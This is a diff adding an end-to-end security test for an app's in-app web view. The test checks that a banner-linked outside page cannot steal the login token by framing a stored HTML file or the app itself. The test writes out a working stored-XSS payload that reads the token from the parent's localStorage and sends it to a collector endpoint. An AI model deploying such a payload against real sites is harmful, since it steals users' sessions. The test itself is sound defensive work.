@@ -1,5 +1,8 @@
+import { createServer } from 'node:http';
+import type { AddressInfo } from 'node:net';
 import type { Frame, Page } from 'playwright-core';
 import { describe, expect, test } from 'vitest';
+import { fetchSts, signedPut } from '../sandbox/src/oss_test_client';
 import { OWNER, setupE2e } from './harness';
 
 const e2e = setupE2e();
@@ -123,5 +126,73 @@ describe('in-app web page', () => {
     await expect.poll(() => page.evaluate(() => (window as { __launched?: string[] }).__launched)).toEqual(['tel:4008001234']);
     expect(await title(page).textContent()).toBe('优惠券');
     expect(await routes(page)).toEqual(['RootRoute', 'WebViewRoute']);
+  });
+
+  test('an outside page that navigates its frame onto a stored HTML file or the app cannot reach the login token', async () => {
+    const app = e2e.sandbox.apiUrl;
+    const targets = [`${app}/cdn/10001/evil.html`, `${app}/#/setting/common/font_size`, `${app}/assets/html/ua.html`];
+    // A site outside the allow-list (the app's host name is on it, "localhost" is not).
+    const collected: string[] = [];
+    let round = 0;
+    const outside = createServer((req, res) => {
+      const url = new URL(req.url ?? '/', 'http://localhost');
+      if (url.pathname === '/collect') {
+        collected.push(url.searchParams.get('d') ?? '');
+        res.writeHead(204).end();
+        return;
+      }
+      const to = targets[round] ?? '';
+      res.writeHead(200, { 'content-type': 'text/html; charset=utf-8' });
+      res.end(`<!doctype html><title>outside</title><script>setTimeout(() => (location.href = ${JSON.stringify(to)}), 200);</script>`);
+    });
+    await new Promise<void>((r) => outside.listen(0, '127.0.0.1', r));
+    const outsideUrl = `http://localhost:${(outside.address() as AddressInfo).port}`;
+    try {
+      const login = await e2e.control.login(OWNER);
+      // The theft as it was found: the merchant's own account uploads an HTML file to
+      // object storage, which the CDN serves from the app's origin...
+      const evil = `<!doctype html><title>x</title><script>
+        let got = 'nothing';
+        try { got = window.parent.localStorage.getItem('kestrova.user_info') || 'empty'; } catch (e) { got = 'refused:' + e.name; }
+        new Image().src = '${outsideUrl}/collect?d=' + encodeURIComponent(got);
+      </script>`;
+      const creds = await fetchSts(app, login.token);
+      expect((await signedPut(app, '10001/evil.html', new TextEncoder().encode(evil), creds, { contentType: 'text/html' })).status).toBe(200);
+      // ...and a page outside the allow-list, opened from a banner, sends its own frame
+      // there; in later rounds onto the app itself and onto a local page of the app.
+      const banner = { id: 9, title: '外部活动', imgs: '[{"path":"static/banner","src":"banner-guide.jpg"}]', redirectType: 1, redirectContent: `${outsideUrl}/` };
+      await e2e.control.homeData({ data: { banners: [banner] } });
+
+      const { page } = await e2e.openApp({ login });
+      const seen: string[] = [];
+      page.on('request', (r) => seen.push(`${r.url()} ${JSON.stringify(r.headers())} ${r.postData() ?? ''}`));
+      const onAppOrigin = async () => {
+        const out: string[] = [];
+        for (const f of page.frames()) {
+          if (f === page.mainFrame()) continue;
+          if ((await f.evaluate(() => window.origin).catch(() => 'gone')) === app) out.push(`${f.url()} scripts:${await f.evaluate(() => document.scripts.length)}`);
+        }
+        return out;
+      };
+      await page.getByTestId('home-pv-total').filter({ hasText: /\d/ }).waitFor();
+
+      for (round = 0; round < targets.length; round++) {
+        const target = targets[round];
+        await page.locator('.home-banner__slide:not([aria-hidden])').click();
+        await expect.poll(() => seen.some((r) => r.startsWith(`${target.split('#')[0]} `)), { timeout: 5000 }).toBe(true);
+        await page.waitForTimeout(600);
+        // The stored file is never a page and the app refuses to be framed: only the
+        // agreement page may stand in the frame with the app's origin, and it runs nothing.
+        expect(await onAppOrigin()).toEqual(target.endsWith('ua.html') ? [`${target} scripts:0`] : []);
+        await tapLater(page, '[aria-label="关闭"]');
+        await expect.poll(() => routes(page)).toEqual(['RootRoute']);
+      }
+      expect(collected.filter((d) => d.includes(login.token))).toEqual([]);
+      expect(seen.filter((r) => !r.startsWith(app) && r.includes(login.token))).toEqual([]);
+      // The login is still the app's.
+      expect(await page.evaluate(() => localStorage.getItem('kestrova.user_info'))).toContain(login.token);
+    } finally {
+      outside.close();
+    }
   });
 });
